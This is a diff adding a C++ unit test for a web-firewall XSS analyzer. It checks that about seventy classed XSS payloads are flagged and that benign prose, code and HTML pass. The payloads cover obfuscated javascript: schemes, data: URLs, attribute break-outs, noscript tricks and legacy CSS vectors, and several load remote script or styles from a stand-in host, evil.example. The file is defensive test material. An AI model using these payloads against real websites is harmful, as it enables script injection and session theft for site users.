@@ -1,0 +1,172 @@
+// Verdicts by class, in both directions: attacks that must be caught and honest texts that
+// must pass, judged with the XSS thresholds of the built-in rules document (where a finding at
+// the soft threshold blocks the request).
+#include <gtest/gtest.h>
+
+#include "analyzers/xss/xss_analyzer.h"
+
+namespace quarn::analyzers {
+namespace {
+
+XSSSemanticPolicy shippedPolicy() {
+  XSSSemanticPolicy p;
+  p.BlockThreshold = 3.8;
+  p.SoftThreshold = 2.2;
+  return p;
+}
+
+struct ClassCase {
+  const char* klass;
+  std::string payload;
+};
+
+std::string describe(const XSSSemanticResult& r) {
+  std::string s = "score " + std::to_string(r.Score) + ":";
+  for (const auto& e : r.Evidence) s += " " + e.Signal + "(" + e.Context + ")";
+  return s;
+}
+
+const std::vector<ClassCase> kAttacks = {
+    // a page merges these start tags' attributes into its own html and body elements
+    {"structural handler", "<body onload=alert(1)>"},
+    {"structural handler", "<BODY ONPAGESHOW=alert(document.domain)>"},
+    {"structural handler", "<html onmouseover=alert(1)>"},
+    {"structural handler", "<frameset onload=alert(1)>"},
+    {"structural handler", "<p>hi</p><body/onfocus=alert(1)>"},
+    {"structural handler", "<body onload=\"location='javascript:alert(1)'\">"},
+    // the page's own markup closes a tag the value leaves open
+    {"open tag", "<svg onload=alert(1)"},
+    {"open tag", "<img src=x onerror=alert(1)//"},
+    {"open tag", "<img src=x onerror=\"alert(1)"},
+    {"open tag", "<iframe src=javascript:alert(1) "},
+    {"open tag", "<details open ontoggle='alert(1)"},
+    // controls, blanks and references in a scheme, as browsers strip or decode them
+    {"scheme obfuscation", "<a href=\"&#1;javascript:alert(1)\">x</a>"},
+    {"scheme obfuscation", "<a href=\" &#14; javascript:alert(1)\">x</a>"},
+    {"scheme obfuscation", "<a href=\"j&#x61;v&#x0A;ascript:alert(1)\">x</a>"},
+    {"scheme obfuscation", "<iframe src=\"jav&Tab;ascript:alert(1)\"></iframe>"},
+    {"scheme obfuscation", "<a href=\"javascript&colon;alert(1)\">x</a>"},
+    {"scheme obfuscation", "<a href=\"&#0000106&#0000097vascript:alert(1)\">x</a>"},
+    {"scheme obfuscation", "<div style=\"background:url(&#1;javascript:alert(1))\">"},
+    // refresh to a script or document
+    {"meta refresh", "<meta http-equiv=\"refresh\" content=\"0;url=javascript:alert(1)\">"},
+    {"meta refresh",
+     "<meta http-equiv=refresh content=\"0; URL='data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='\">"},
+    {"meta refresh", "<meta content=\"1,javascript:alert(1)\" http-equiv=\"refresh\">"},
+    // script and document URLs wherever a URL loads
+    {"script url", "<embed src=\"data:image/svg+xml,<svg onload=alert(1)>\">"},
+    {"script url",
+     "<object data=\"data:image/svg+xml;base64,"
+     "PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciPjxpbWFnZSBocmVmPSJ4IiBvbmVycm9yPSJhbGVydCgxKSIvPjwvc3ZnPg=="
+     "\">"},
+    {"script url", "<iframe src=\"data:application/xhtml+xml,<html><script>alert(1)</script></html>\">"},
+    {"script url", "<video poster=javascript:alert(1)//></video>"},
+    {"script url", "<form><button formaction=javascript:alert(1)>x</button></form>"},
+    {"script url", "<input type=image src=x formaction=\"data:text/html,<script>alert(1)</script>\">"},
+    {"script url", "<object data=javascript:alert(1)>"},
+    {"script url", "<embed src=\"data:text/xml,<x:script xmlns:x='http://www.w3.org/1999/xhtml'>alert(1)</x:script>\">"},
+    // legacy vectors
+    {"legacy", "<a href=\"vbscript:msgbox(1)\">x</a>"},
+    {"legacy", "vbscript:msgbox(1)"},
+    {"legacy", "<IMG SRC=`javascript:alert(\"'XSS'\")`>"},
+    {"legacy", "<div style=\"x:expr/**/ession(alert(1))\">"},
+    {"legacy", "<div style=\"width:\\65xpression(alert(1))\">"},
+    {"legacy", "<style>@im\\port'http://evil.example/x.css';</style>"},
+    {"legacy", "<div style=\"behavior:url(#default#time2)\">"},
+    {"legacy", "<style>.x{-moz-binding:url(http://evil.example/x.xml#x)}</style>"},
+    {"legacy", "<?xml-stylesheet type=\"text/xsl\" href=\"//evil.example/x.xsl\"?>"},
+    {"legacy", "<?xml-stylesheet href=\"javascript:alert(1)\"?><root/>"},
+    {"legacy", "<?import namespace=\"t\" implementation=\"#default#time2\"><t:set attributeName=x to=y>"},
+    // handlers that reach a sink without calling a listed function by its name
+    {"handler", "<img src=x onerror=location='javascript:alert(1)'>"},
+    {"handler", "<img src=x onerror=\"location=name\">"},
+    {"handler", "<img src=x onerror=import('//evil.example/x.js')>"},
+    {"handler", "<img src=x onerror=window['alert'](1)>"},
+    {"handler", "<img src=x onerror=top[atob('YWxlcnQ=')](1)>"},
+    {"handler", "<img src=x onerror=self.prompt(1)>"},
+    {"handler", "<img src=x onerror=\"window.onerror=alert;throw 1\">"},
+    {"handler", "<img src=x onerror=[1].map(alert)>"},
+    {"handler", "<img src=x onerror=(0,eval)(atob('YWxlcnQoMSk='))>"},
+    {"handler", "<img src=x onerror=Function(atob('YWxlcnQoMSk='))()>"},
+    {"handler", "<img src=x onerror=alert.call(null,1)>"},
+    {"handler", "<svg><a><animate attributeName=href values=javascript:alert(1) /><text>x</text></a></svg>"},
+    // a value that closes its attribute's quotes
+    {"break-out", "\" autofocus onfocus=alert(1) x=\""},
+    {"break-out", "' onmouseover='alert(1)"},
+    {"break-out", "\" onpointerenter=\"alert(document.cookie)"},
+    {"break-out", "\"><img src=x onerror=alert(1)>"},
+    {"break-out", "\" style=\"background:url(javascript:alert(1))"},
+    {"break-out", "x onmouseover=alert(1) y"},
+    {"break-out", "' autofocus onfocusin='location=name"},
+    // browsers read noscript content as text, so markup in its attributes comes alive
+    {"noscript", "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\">"},
+    {"noscript", "<NoScRiPt><a title=\"</noscript><svg onload=alert(1)>\">"},
+    // a whole value printed as a URL
+    {"bare scheme", "javascript:alert(1)"},
+    {"bare scheme", "JaVaScRiPt:alert(document.domain)"},
+    {"bare scheme", "java&#x73;cript:alert(1)"},
+    {"bare scheme", "javascript://%0aalert(1)"},
+    {"bare scheme", "&#106;avascript:alert(1)"},
+    {"bare scheme", "\x01javascript:alert(1)"},
+    {"bare scheme", "data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="},
+};
+
+const std::vector<ClassCase> kHonest = {
+    {"prose with angle brackets", "I <3 my cat"},
+    {"prose with angle brackets", "if a < b and b > c then a < c"},
+    {"prose with angle brackets", "<- back | next ->"},
+    {"prose with angle brackets", "Press <Enter> to continue, or <Ctrl>+<C> to quit"},
+    {"prose with angle brackets", "x<y"},
+    {"prose with angle brackets", "a <b and c"},
+    {"prose with angle brackets", "email me at <john@example.com>"},
+    {"markdown", "**Note:** use <br> for a line break; see [docs](https://example.com)"},
+    {"markdown", "```html\n<div class=\"card\">hi</div>\n```"},
+    {"markdown", "> quoted\n> <em>emphasis</em> kept"},
+    {"code", "std::vector<std::string> names; if (names.size() < 3) {}"},
+    {"code", "List<Map<String, Integer>> counts = new ArrayList<>();"},
+    {"code", "price < 100 && rating >= 4.5"},
+    {"code", "window.onload = init;"},
+    {"code", "el.addEventListener(\"click\", () => toggle(el));"},
+    {"html-ish", "<p>Hello <em>world</em>, see <a href=\"/docs?x=1&y=2\">the docs</a>.</p>"},
+    {"html-ish", "<img src=\"/images/logo.png\" alt=\"Logo\" width=\"120\">"},
+    {"html-ish", "<button onclick=\"toggleMenu()\">Menu</button>"},
+    {"html-ish", "<meta http-equiv=\"refresh\" content=\"5; url=/home\">"},
+    {"html-ish", "<meta name=\"description\" content=\"A page about cats\">"},
+    {"html-ish", "<noscript>Please enable JavaScript to use this site.</noscript>"},
+    {"html-ish", "<div style=\"color: red /* brand */; background: url(/bg.png)\">styled</div>"},
+    {"html-ish", "<iframe src=\"https://www.youtube.com/embed/xyz\" width=\"560\"></iframe>"},
+    {"html-ish", "<svg viewBox=\"0 0 24 24\"><path d=\"M12 2L2 7l10 5z\"/></svg>"},
+    {"html-ish", "<body class=\"home\"><p>Welcome</p>"},
+    {"html-ish", "<video src=\"/clip.mp4\" poster=\"/clip.jpg\" controls></video>"},
+    {"html-ish", "<a href=\"data:image/png;base64,iVBORw0KGgo=\">logo</a>"},
+    {"text about scripts", "JavaScript: The Good Parts"},
+    {"text about scripts", "javascript: how do closures work?"},
+    {"text about scripts", "javascript:void(0)"},
+    {"text about scripts", "Data: 5 items, Type: text/plain"},
+    {"quotes and equals", "He said \"x = 5\" and 'y = 6'"},
+    {"quotes and equals", "It's style=\"casual\" day"},
+    {"quotes and equals", "title=\"Hello\" lang='en'"},
+    {"quotes and equals", "filter online=true only=1"},
+    {"quotes and equals", "He wrote: \"x\" onmouseover=\"y\""},
+};
+
+TEST(XSSClasses, AttacksAreCaught) {
+  const XSSSemanticPolicy policy = shippedPolicy();
+  for (const auto& c : kAttacks) {
+    auto r = AnalyzeXSSSemantic(c.payload, "GET", "/", "", &policy);
+    EXPECT_TRUE(r.Soft) << c.klass << ": " << c.payload << "\n  " << describe(r);
+  }
+}
+
+TEST(XSSClasses, HonestTextPasses) {
+  const XSSSemanticPolicy policy = shippedPolicy();
+  for (const auto& c : kHonest) {
+    for (const char* method : {"GET", "POST"}) {
+      auto r = AnalyzeXSSSemantic(c.payload, method, "/", "", &policy);
+      EXPECT_FALSE(r.Soft) << c.klass << ": " << c.payload << "\n  " << describe(r);
+    }
+  }
+}
+
+}  // namespace
+}  // namespace quarn::analyzers
